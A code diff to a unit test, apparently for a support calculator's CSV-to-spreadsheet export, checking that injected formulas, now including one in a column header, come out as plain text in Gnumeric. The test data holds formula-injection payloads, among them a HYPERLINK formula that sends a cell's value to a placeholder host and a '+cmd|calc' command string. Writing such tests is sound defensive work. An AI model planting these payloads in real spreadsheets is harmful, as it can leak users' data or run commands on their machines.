@@ -164,7 +164,8 @@ class SpreadsheetExport(unittest.TestCase):
     def test_the_output_opened_by_gnumeric_holds_no_formula(self):
         texts = ['=HYPERLINK("http://example.invalid/?x="&C2,"Click")', "+cmd|calc", "@SUM(1+1)",
                  "\t=1+1", "-2+3", "=1+1"]
-        lines = ["id,Ncust,Med,ChldSuppt,Cust,Med2,ChldSuppt2,Children,Number,note"]
+        # The column's name, too, is such a text.
+        lines = ["id,Ncust,Med,ChldSuppt,Cust,Med2,ChldSuppt2,Children,Number,=note"]
         lines += ['%d,600,20,10,400,10,0,2,1,"%s"' % (i, t.replace('"', '""'))
                   for i, t in enumerate(texts)]
         result = run("--csv", stdin=("\n".join(lines) + "\n").encode())
@@ -185,7 +186,7 @@ class SpreadsheetExport(unittest.TestCase):
         self.assertEqual(formulas, [])
         strings = {unescape(value.decode(), {"&quot;": "\""}) for attributes, value in cells
                    if b'ValueType="60"' in attributes}
-        for text in texts:
+        for text in texts + ["=note"]:
             self.assertIn(text, strings)
 
     def test_negative_money_as_the_sheet_shows_it_is_refused(self):
